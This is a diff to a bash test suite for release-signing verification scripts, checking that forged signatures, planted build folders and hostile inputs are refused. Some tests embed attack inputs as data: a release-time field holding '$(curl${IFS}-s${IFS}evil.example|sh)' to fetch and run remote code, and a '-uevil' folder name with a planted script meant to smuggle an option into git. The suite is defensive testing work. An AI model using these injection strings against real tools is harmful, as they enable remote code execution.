@@ -30,6 +30,8 @@ refused_with() {
   [ "$code" -eq 1 ] && [ "$(wc -l <"$forged/case.err")" -eq 1 ] &&
     grep -qF -- "$1" "$forged/case.err"
 }
+# The throwaway authority, which a signed release's chain leads to.
+trust=(--ca "$pki/root.pem")
 passed() {
   [ "$code" -eq 0 ] && tail -n 1 "$forged/case.out" | grep -qF "is the release of ${head:0:12}, signed"
 }
@@ -142,6 +144,10 @@ resigned() {
         >/dev/null
       "${forge[@]}" other-stamp "$dir/signature.der" "$dir/stamped.der" "$dir/forged.der"
       ;;
+    junk_in_*)
+      "${forge[@]}" junk-parameters "${how#junk_in_}" "$dir/signature.der" "$dir/forged.der"
+      ;;
+    big_extension) "${forge[@]}" big-extension "$dir/signature.der" "$dir/forged.der" ;;
   esac
   if [ -f "$dir/forged.der" ]; then
     osslsigncode attach-signature -sigin "$dir/forged.der" -in "$built" -out "$dir/signed.exe" \
@@ -196,6 +202,10 @@ a second signer after the publisher's, the publisher required|signed|has 2 signe
 a second signer before the publisher's|signed|has 2 signers|resigned impostor_first
 a nested signature|signed|it carries a nested signature|resigned nested
 another signature's time stamp|signed|its time stamp was made for another signature|resigned other_stamp
+32 KB as the parameters of SignedData's digest algorithm, the publisher and authority required|signed|carries bytes that no key it names made|resigned junk_in_digest-algorithms -- --signer FINGERPRINT
+32 KB as the parameters of the signer's digest algorithm, the publisher and authority required|signed|digest algorithm (sha256) carries parameters that its standard does not allow|resigned junk_in_signer-digest -- --signer FINGERPRINT
+32 KB as the parameters of the signer's signature algorithm, the publisher and authority required|signed|signature algorithm (rsassa_pkcs1v15) carries parameters that its standard does not allow|resigned junk_in_signer-signature -- --signer FINGERPRINT
+a 32 KB extension on the chain's top certificate, the publisher and authority required|signed|does not lead to an authority in|resigned big_extension -- --signer FINGERPRINT
 a program byte and make's version in BUILDINFO.txt changed: a toolchain drift, no forgery|unsigned|the toolchains differ: make MAKE here, MAKE~other in the release|buildinfo drift
 make's version changed in BUILDINFO.txt alone|unsigned|names another toolchain than this one, which builds these very programs: make MAKE here, MAKE~other in the release|buildinfo claim
 the text of BUILDINFO.txt changed alone|signed|BUILDINFO.txt differs from the release's|buildinfo text
@@ -222,7 +232,7 @@ dash_name() {
   rm -rf "$dir"
   mkdir -p "$dir"
   cp "$signed" "$dir/-my release*.zip"
-  (cd "$dir" && "$OLDPWD/packaging/verify_release.sh" --build "$out/build" -- "-my release*.zip") \
+  (cd "$dir" && "$OLDPWD/packaging/verify_release.sh" --ca "$pki/root.pem" -- "-my release*.zip") \
     >"$out/verdict" 2>&1 && tail -n 1 "$out/verdict" | sed 's/^/  /'
 }
 check_once "verify_release.sh takes a zip named '-my release*.zip' after --" dash_name
@@ -232,7 +242,7 @@ check_once "verify_release.sh takes a zip named '-my release*.zip' after --" das
 refused_value() {
   local zip=$1 code=0
   shift
-  packaging/verify_release.sh --build "$out/build" "$@" "$zip" >"$out/verdict" 2>&1 || code=$?
+  packaging/verify_release.sh "$@" "$zip" >"$out/verdict" 2>&1 || code=$?
   sed 's/^/  /' "$out/verdict"
   [ "$code" -eq 1 ] && [ "$(wc -l <"$out/verdict")" -eq 1 ] && grep -q 'usage: ' "$out/verdict"
 }
@@ -248,9 +258,9 @@ unsigned|--signer|
 unsigned|--signer|:
 unsigned|--signer| 
 unsigned|--signer|12:34
+unsigned|--build|
 unsigned|--ca|
 unsigned|--ca|AUTHORITY
-unsigned|--build|
 impostor-signed|--signer|
 impostor-signed|--signer|:
 impostor-signed|--signer| 
@@ -340,7 +350,7 @@ a wrong password|1|old|could not sign||sign_with wrong --pkcs12 PKI/signer.p12
 a key that is not the certificate's|1|old|could not sign||sign_with - --certs PKI/chain.pem --key PKI/impostor.key
 SIGTERM while it signs|1|old|stopped by SIGTERM; nothing was changed|stand_in osslsigncode sign TERM|sign_as_publisher
 SIGINT while the new files are written|1|old|stopped by SIGINT; nothing was changed|at fsync INT|sign_as_publisher
-SIGTERM while the new files go in|1|new|stopped by SIGTERM; the new files are in place all the same|at rename TERM|sign_as_publisher
+SIGTERM while the new files go in|1|new|stopped by SIGTERM; the new files are in place all the same|at renameat TERM|sign_as_publisher
 TABLE
 
 # The signing commands with their output folder on a nearly full file system, seen by this check
@@ -376,7 +386,7 @@ check_once "sign_release.sh: a nearly full disk under its output folder leaves i
   on_a_full_disk signing env QX17_SIGN_PASSWORD="$password" packaging/sign_release.sh \
   --pkcs12 "$pki/signer.p12" "$unsigned" --out
 check_once "attach_signatures.sh: a nearly full disk under its output folder leaves it as it was, with one line" \
-  on_a_full_disk attaching packaging/attach_signatures.sh --build "$out/rebuild" \
+  on_a_full_disk attaching packaging/attach_signatures.sh \
   "$out/signed/signatures"
 
 # The signing time is the release's: a checkout whose time is another is refused before anything.
@@ -397,7 +407,7 @@ der_signatures() {
     openssl pkcs7 -in "$out/signed/signatures/$program.pem" -outform DER \
       -out "$dir/signatures/$program.pem"
   done
-  packaging/attach_signatures.sh --build "$out/rebuild" "$dir/signatures" "$dir/out" >/dev/null &&
+  packaging/attach_signatures.sh "$dir/signatures" "$dir/out" >/dev/null &&
     cmp "$dir/out/$zip_name" "$signed"
 }
 check_once "attach_signatures.sh takes signatures in DER and gives the same signed release" \
@@ -433,46 +443,44 @@ two_forms_in_one_file() {
   openssl pkcs7 -in "$forged/impostor/signatures/64-bit/qx17_701.exe.pem" -outform DER \
     -out "$dir/signatures/64-bit/qx17_701.exe.pem"
   { echo && cat "$out/signed/signatures/64-bit/qx17_701.exe.pem"; } >>"$dir/signatures/64-bit/qx17_701.exe.pem"
-  ran packaging/attach_signatures.sh --build "$out/rebuild" "$dir/signatures" "$dir/out"
+  ran packaging/attach_signatures.sh "$dir/signatures" "$dir/out"
   refused_with "is not one PKCS#7 signature" && [ ! -e "$dir/out" ]
 }
 
-# 2: a build folder someone else prepared, with a marker and a zip whose programs are text; then
-# one made to look like this program's own.
-planted_build_folder() {
-  local dir="$forged/planted" program
+# 2 and 3: --build is gone; a folder it names, whatever it holds, is refused with one line and
+# left exactly as it was: one someone else prepared with a marker and a zip whose programs are
+# text, one that holds a checkout named src with work not committed, one named like an option of
+# git's, one in a folder others may change. The planted zip is judged by a build of the
+# command's own.
+build_folder_refused() {
+  local dir="$forged/build_folders" program folder
   rm -rf "$dir"
   unpacked "$unsigned" "$dir/stage"
   for program in 32-bit/qx17_701.exe 64-bit/qx17_701.exe; do
     echo "the release of $head, unsigned" >"$dir/stage/$program"
   done
-  mkdir -p "$dir/build/src/build/release"
-  packaging/pack_release.sh "$dir/stage" "$dir/build/src/build/release/$zip_name"
-  cp "$dir/build/src/build/release/$zip_name" "$dir/build/$zip_name"
-  echo "commit $head, release time $release_epoch, on this machine" >"$dir/build/built"
-  chmod 700 "$dir/build"
-  ran packaging/verify_release.sh --build "$dir/build" "$dir/build/$zip_name"
-  refused_with "is a folder this program did not make" || return 1
-  mkdir -m 700 "$dir/lookalike"
-  echo "planted" >"$dir/lookalike/.qx17_release_build"
-  cp "$dir/build/$zip_name" "$dir/lookalike/$zip_name"
-  ran packaging/verify_release.sh --build "$dir/lookalike" "$dir/lookalike/$zip_name"
-  refused_with "32-bit/qx17_701.exe differs from the program built from ${head:0:12}" || return 1
-  chmod g+w "$dir/lookalike"
-  ran packaging/verify_release.sh --build "$dir/lookalike" "$signed"
-  refused_with "is not yours alone"
-}
-
-# 3: --build set to the folder that holds a checkout named src, with work not committed.
-checkout_in_build_folder() {
-  local dir="$forged/parent"
-  rm -rf "$dir"
-  mkdir -p "$dir"
-  git clone -q . "$dir/src"
-  echo "work in progress" >"$dir/src/uncommitted.txt"
-  ran packaging/verify_release.sh --build "$dir" "$signed"
-  refused_with "is a folder this program did not make" &&
-    [ "$(cat "$dir/src/uncommitted.txt")" = "work in progress" ]
+  mkdir -p "$dir/planted/src/build/release" "$dir/shared"
+  packaging/pack_release.sh "$dir/stage" "$dir/planted/$zip_name"
+  echo "planted" >"$dir/planted/.qx17_release_build"
+  git clone -q . "$dir/parent/src"
+  echo "work in progress" >"$dir/parent/src/uncommitted.txt"
+  mkdir -p "$dir/evil"
+  printf '#!/bin/sh\necho ran >"%s/planted_program_ran"\n' "$dir" >"$dir/evil/src"
+  chmod +x "$dir/evil/src"
+  chmod 777 "$dir/shared"
+  snapshot "$dir" >"$forged/before"
+  for folder in "$dir/planted" "$dir/parent" -uevil "$dir/shared/build"; do
+    (cd "$dir" && "$OLDPWD/packaging/verify_release.sh" "--build=$folder" "$dir/planted/$zip_name") \
+      >"$forged/case.out" 2>"$forged/case.err" && code=0 || code=$?
+    sed 's/^/  /' "$forged/case.err"
+    refused_with "--build is gone: the release is now built in a scratch folder of the command's own" ||
+      return 1
+    ran packaging/attach_signatures.sh "--build=$folder" "$out/signed/signatures" "$dir/out"
+    refused_with "--build is gone" || return 1
+  done
+  snapshot "$dir" | diff "$forged/before" - || return 1
+  ran packaging/verify_release.sh "$dir/planted/$zip_name"
+  refused_with "32-bit/qx17_701.exe differs from the program built from ${head:0:12}"
 }
 
 # 4: the two programs signed by two certificates of the same subject.
@@ -483,12 +491,14 @@ two_signers_across_programs() {
   unpacked "$forged/impostor/$zip_name" "$dir/impostor"
   cp "$dir/impostor/64-bit/qx17_701.exe" "$dir/stage/64-bit/qx17_701.exe"
   packaging/pack_release.sh "$dir/stage" "$dir/$zip_name"
-  ran packaging/verify_release.sh --build "$out/build" "$dir/$zip_name"
+  # Both chains lead to an authority given, so only the signers tell the programs apart.
+  cat "$pki/root.pem" "$pki/other_root.pem" >"$dir/both_roots.pem"
+  ran packaging/verify_release.sh --ca "$dir/both_roots.pem" "$dir/$zip_name"
   refused_with "the two programs carry different signers" || return 1
   mkdir -p "$dir/signatures/32-bit" "$dir/signatures/64-bit"
   cp "$out/signed/signatures/32-bit/qx17_701.exe.pem" "$dir/signatures/32-bit/"
   cp "$forged/impostor/signatures/64-bit/qx17_701.exe.pem" "$dir/signatures/64-bit/"
-  ran packaging/attach_signatures.sh --build "$out/rebuild" "$dir/signatures" "$dir/out"
+  ran packaging/attach_signatures.sh "$dir/signatures" "$dir/out"
   refused_with "the two programs carry different signers" && [ ! -e "$dir/out" ]
 }
 
@@ -500,12 +510,12 @@ control_characters_shown() {
   mkdir -p "$dir"
   /usr/bin/python3 tests/release/forge_zip.py add "$unsigned" "$dir/name.zip" \
     $'notes\r\e[2K'"$lie" file
-  ran packaging/verify_release.sh --build "$out/build" "$dir/name.zip"
+  ran packaging/verify_release.sh "$dir/name.zip"
   refused_with 'notes\x0d\x1b[2K' && no_control_characters || return 1
   unpacked "$signed" "$dir/stage"
   sed -i "s/^Commit: .*\r\$/Commit: $head\r\x1b[2K\r$lie\r/" "$dir/stage/BUILDINFO.txt"
   packaging/pack_release.sh "$dir/stage" "$dir/commit.zip"
-  ran packaging/verify_release.sh --build "$out/build" "$dir/commit.zip"
+  ran packaging/verify_release.sh "$dir/commit.zip"
   refused_with "names no commit as 40 hex digits" && no_control_characters
 }
 
@@ -517,7 +527,7 @@ release_time_as_a_command() {
   sed -i 's/^Release time: .*\r$/Release time: $(curl${IFS}-s${IFS}evil.example|sh) (x)\r/' \
     "$dir/stage/BUILDINFO.txt"
   packaging/pack_release.sh "$dir/stage" "$dir/$zip_name"
-  ran packaging/verify_release.sh --build "$out/build" "$dir/$zip_name"
+  ran packaging/verify_release.sh "$dir/$zip_name"
   refused_with "gives no release time as a number of seconds" &&
     ! grep -qF "SOURCE_DATE_EPOCH=\$(" "$forged/case.err"
 }
@@ -527,7 +537,7 @@ flags_in_the_environment() {
   local flags=(CXXFLAGS=-O0 "LDFLAGS=-Wl,--major-image-version,9" ZIPOPT=-0 ZIP=-0 GZIP=-1
     MAKEFLAGS=-i CMAKE_BUILD_TYPE=Debug CMAKE_GENERATOR=Ninja)
   rm -rf "$forged/environment"
-  ran env "${flags[@]}" packaging/verify_release.sh --build "$forged/environment" "$signed"
+  ran env "${flags[@]}" packaging/verify_release.sh "${trust[@]}" "$signed"
   passed || return 1
   unpacked "$signed" "$forged/environment_stage"
   env "${flags[@]}" packaging/pack_release.sh "$forged/environment_stage" "$forged/environment.zip" &&
@@ -545,7 +555,7 @@ without_osslsigncode() {
         ln -s "$program" "$bin/${program##*/}"
     done
   done
-  ran env PATH="$bin" packaging/verify_release.sh --build "$out/build" "$signed"
+  ran env PATH="$bin" packaging/verify_release.sh "${trust[@]}" "$signed"
   refused_with "needs osslsigncode, which is not installed here"
 }
 
@@ -570,13 +580,12 @@ payload_in_the_signature() {
       resigned extra_certificate -- --signer FINGERPRINT --ca AUTHORITY
 }
 
-# 11: two verifications at once, sharing a --build folder that neither has built yet.
-two_verifications_share_a_build() {
-  local dir="$forged/shared" first=0 second=0 pid
-  rm -rf "$dir"
-  packaging/verify_release.sh --build "$dir" "$signed" >"$forged/first.log" 2>&1 &
+# 11: two verifications at once, each in a scratch folder of its own.
+two_verifications_at_once() {
+  local first=0 second=0 pid
+  packaging/verify_release.sh "${trust[@]}" "$signed" >"$forged/first.log" 2>&1 &
   pid=$!
-  packaging/verify_release.sh --build "$dir" "$signed" >"$forged/second.log" 2>&1 || second=$?
+  packaging/verify_release.sh "${trust[@]}" "$signed" >"$forged/second.log" 2>&1 || second=$?
   wait "$pid" || first=$?
   tail -q -n 1 "$forged/first.log" "$forged/second.log" | sed 's/^/  /'
   [ "$first" -eq 0 ] && [ "$second" -eq 0 ]
@@ -586,12 +595,12 @@ two_verifications_share_a_build() {
 signal_during_the_check() {
   local stand_in
   stand_in=$(signalling_stand_in openssl -verify TERM)
-  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh --build "$out/build" "$signed"
+  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh "${trust[@]}" "$signed"
   refused_with "stopped by SIGTERM; nothing was changed" || return 1
   left_as_it_is signal_while_signing 1 old "stopped by SIGTERM; nothing was changed" \
     "stand_in openssl -verify TERM" -- sign_as_publisher || return 1
   stand_in=$(signalling_stand_in openssl -verify TERM)
-  ran env PATH="$stand_in:$PATH" packaging/attach_signatures.sh --build "$out/rebuild" \
+  ran env PATH="$stand_in:$PATH" packaging/attach_signatures.sh \
     "$out/signed/signatures" "$forged/attached_after_signal"
   refused_with "stopped by SIGTERM; nothing was changed" && [ ! -e "$forged/attached_after_signal" ]
 }
@@ -603,30 +612,30 @@ failed_build_keeps_its_log() {
   mkdir -p "$stand_in"
   printf '#!/bin/sh\necho "cmake stand-in: a planted failure"\nexit 2\n' >"$stand_in/cmake"
   chmod +x "$stand_in/cmake"
-  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh "$signed"
+  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh "${trust[@]}" "$signed"
   refused_with "did not build: cmake stand-in: a planted failure" || return 1
   log=$(sed -n 's/.*(log: \(.*\))$/\1/p' "$forged/case.err")
   grep -q "a planted failure" "$log" && rm -- "$log"
 }
 
-# 14: a --build folder and a TMPDIR with a double quote, a semicolon and a new line in the path,
-# and a zip there: it builds, and the verdict is one line, the path escaped.
+# 14: a release folder and a TMPDIR with a double quote, a semicolon and a new line in the path:
+# it builds, the verdict is one line with the path escaped, and TMPDIR is left empty.
 paths_cmake_cannot_take() {
-  local odd="$forged/odd \"quoted\"; and"$'\n'"a new line"
+  local odd="$forged/odd \"quoted\"; and"$'\n'"a new line" zip
   rm -rf "$odd"
   mkdir -p "$odd/tmp"
+  zip=$(packaging/build_release.sh "$odd/build") && cmp "$zip" "$unsigned" || return 1
   cp "$signed" "$odd/$zip_name"
-  ran packaging/verify_release.sh --build "$odd/build" "$odd/$zip_name"
-  passed && tail -n 1 "$forged/case.out" | grep -qF 'odd "quoted"; and\x0aa new line' || return 1
-  ran env TMPDIR="$odd/tmp" packaging/verify_release.sh "$odd/$zip_name"
-  passed && [ -z "$(ls -A "$odd/tmp")" ]
+  ran env TMPDIR="$odd/tmp" packaging/verify_release.sh "${trust[@]}" "$odd/$zip_name"
+  passed && tail -n 1 "$forged/case.out" | grep -qF 'odd "quoted"; and\x0aa new line' &&
+    [ -z "$(ls -A "$odd/tmp")" ]
 }
 
 # 15: Info-ZIP's options in the environment.
 zip_options_in_the_environment() {
   local option
   for option in -0 -l; do
-    ran env ZIPOPT="$option" packaging/verify_release.sh --build "$out/build" "$signed"
+    ran env ZIPOPT="$option" packaging/verify_release.sh "${trust[@]}" "$signed"
     passed || return 1
   done
 }
@@ -635,8 +644,7 @@ while IFS='|' read -r number name function; do
   check_once "case $number: $name" "$function"
 done <<'EOF'
 1|attach_signatures.sh refuses a .pem that holds two signatures in two forms|two_forms_in_one_file
-2|--build: a folder someone else prepared is refused, and a marker is no reason to trust a zip|planted_build_folder
-3|--build: the folder of a checkout named src is refused, its work kept|checkout_in_build_folder
+2|--build is refused, whatever its folder holds, and the folder left as it was; a marker is no reason to trust a zip|build_folder_refused
 4|two programs with two signers of one name are refused, without --signer|two_signers_across_programs
 5|a forged name and commit reach the terminal escaped|control_characters_shown
 6|a release time that is no number is refused, never advised|release_time_as_a_command
@@ -644,10 +652,10 @@ done <<'EOF'
 8|without osslsigncode a signed release needs it, rather than being called forged|without_osslsigncode
 9|sign_release.sh --out changes only the files it writes|other_files_kept
 10|a payload under the time stamp's identifier or in the certificates is refused|payload_in_the_signature
-11|two verifications sharing a --build folder both pass|two_verifications_share_a_build
+11|two verifications at once both pass|two_verifications_at_once
 12|a signal while a signature is checked gives one line and exit 1|signal_during_the_check
 13|a failed build's log is kept where the line says|failed_build_keeps_its_log
-14|a path CMake cannot take is built elsewhere and shown escaped|paths_cmake_cannot_take
+14|a path CMake cannot take as DIR or TMPDIR: built in a scratch folder, shown escaped|paths_cmake_cannot_take
 15|ZIPOPT changes nothing of the verdict|zip_options_in_the_environment
 EOF
 
@@ -659,9 +667,9 @@ untrusted_time_stamp() {
   rm -rf "$dir"
   QX17_SIGN_PASSWORD=$password packaging/sign_release.sh --pkcs12 "$pki/signer.p12" \
     --timestamp "$other_time_stamps" --out "$dir" "$unsigned" >/dev/null || return 1
-  ran packaging/verify_release.sh --build "$out/build" --signer "$fingerprint" "$dir/$zip_name"
+  ran packaging/verify_release.sh --signer "$fingerprint" "$dir/$zip_name"
   refused_with "carries a time stamp, which only its authority can vouch for" || return 1
-  ran packaging/verify_release.sh --build "$out/build" --signer "$fingerprint" \
+  ran packaging/verify_release.sh --signer "$fingerprint" \
     --ca "$pki/root.pem" "$dir/$zip_name"
   refused_with "or its time stamp's, does not lead to an authority in"
 }
@@ -686,26 +694,14 @@ signed_by_a_time_stamp_certificate() {
   refused_with "is not one for signing code" && [ ! -e "$forged/wrong_purpose" ]
 }
 
-# A --build folder whose name starts with a dash is a folder, never an option of git's.
-dash_build_folder() {
-  local dir="$forged/dash_build"
-  rm -rf "$dir"
-  mkdir -p "$dir/evil"
-  printf '#!/bin/sh\necho ran >"%s/planted_program_ran"\n' "$dir" >"$dir/evil/src"
-  chmod +x "$dir/evil/src"
-  (cd "$dir" && "$OLDPWD/packaging/verify_release.sh" --build=-uevil "$signed") \
-    >"$forged/case.out" 2>"$forged/case.err" && code=0 || code=$?
-  passed && [ ! -e "$dir/planted_program_ran" ] && [ -d "$dir/-uevil/src" ]
-}
-
 # Any signal that would end the program gives its one line, during a check and during the swap.
 other_signals() {
   local stand_in
   stand_in=$(signalling_stand_in openssl -verify USR1)
-  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh --build "$out/build" "$signed"
+  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh "${trust[@]}" "$signed"
   refused_with "stopped by SIGUSR1; nothing was changed" || return 1
   left_as_it_is usr1_while_the_new_files_go_in 1 new \
-    "stopped by SIGUSR1; the new files are in place all the same" "at rename USR1" -- \
+    "stopped by SIGUSR1; the new files are in place all the same" "at renameat USR1" -- \
     sign_as_publisher
 }
 
@@ -716,7 +712,7 @@ failing_tool() {
   mkdir -p "$stand_in"
   printf '#!/bin/sh\necho "osslsigncode stand-in: cannot go on"\nexit 127\n' >"$stand_in/osslsigncode"
   chmod +x "$stand_in/osslsigncode"
-  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh --build "$out/build" "$signed"
+  ran env PATH="$stand_in:$PATH" packaging/verify_release.sh "${trust[@]}" "$signed"
   refused_with "osslsigncode could not take the signature off 32-bit/qx17_701.exe: osslsigncode stand-in: cannot go on"
 }
 
@@ -750,7 +746,7 @@ pem_with_more() {
         sed -n '2,$p' "$forged/impostor/signatures/64-bit/qx17_701.exe.pem" >>"$dir/64-bit/qx17_701.exe.pem"
         ;;
     esac
-    ran packaging/attach_signatures.sh --build "$out/rebuild" "$dir" "$forged/pem_more_out"
+    ran packaging/attach_signatures.sh "$dir" "$forged/pem_more_out"
     refused_with "is not one PKCS#7 signature in PEM, and nothing else" &&
       [ ! -e "$forged/pem_more_out" ] || return 1
   done
@@ -758,7 +754,7 @@ pem_with_more() {
 
 # The signer's fingerprint comes before anything the certificate's maker chose.
 fingerprint_first() {
-  ran packaging/verify_release.sh --build "$out/build" "$signed"
+  ran packaging/verify_release.sh "${trust[@]}" "$signed"
   passed && grep -qF "32-bit/qx17_701.exe: signed by the certificate SHA-256 $fingerprint, issued to " \
     "$forged/case.out"
 }
@@ -779,7 +775,7 @@ values_out_of_range() {
     --out "$forged/fd" "$unsigned"
   refused_with "QX17_SIGN_PASSWORD_FD names no pipe" || return 1
   cat "$pki/root.pem" "$pki/root.key" >"$forged/authority_and_key.pem"
-  ran packaging/verify_release.sh --build "$out/build" --ca "$forged/authority_and_key.pem" "$signed"
+  ran packaging/verify_release.sh --ca "$forged/authority_and_key.pem" "$signed"
   refused_with "holds no certificate in PEM"
 }
 
@@ -796,16 +792,6 @@ linked_signatures_folder() {
     [ ! -e "$dir/other_product/64-bit" ] && [ "$(ls -A "$dir/out")" = signatures ]
 }
 
-# A --build folder in a folder that others may change is refused: they could swap it.
-build_in_a_shared_folder() {
-  local dir="$forged/shared_parent"
-  rm -rf "$dir"
-  mkdir -p "$dir"
-  chmod 777 "$dir"
-  ran packaging/verify_release.sh --build "$dir/build" "$signed"
-  refused_with "which others may change" && [ ! -e "$dir/build" ]
-}
-
 while IFS='|' read -r name function; do
   check_once "$name" "$function"
 done <<'EOF2'
@@ -813,7 +799,6 @@ a time stamp of someone else's authority counts only where --ca vouches for it|u
 a certificate that takes the intermediate's name is refused|lookalike_intermediate
 an empty set of unsigned attributes is refused|empty_unsigned_attributes
 a certificate for time stamps signs no release|signed_by_a_time_stamp_certificate
-a --build folder named -uevil is a folder, never an option of git's|dash_build_folder
 SIGUSR1 gives its one line too, and waits while the new files go in|other_signals
 an osslsigncode that fails is named with its reason|failing_tool
 a full TMPDIR still says why|full_scratch
@@ -822,5 +807,4 @@ a signer's fingerprint comes before its subject|fingerprint_first
 build_release.sh prints its zip's path as it is|path_as_it_is
 a release time past 2107, a password descriptor that is none, a key in --ca: one line each|values_out_of_range
 a link in the output folder is not followed|linked_signatures_folder
-a --build folder in a folder others may change is refused|build_in_a_shared_folder
 EOF2
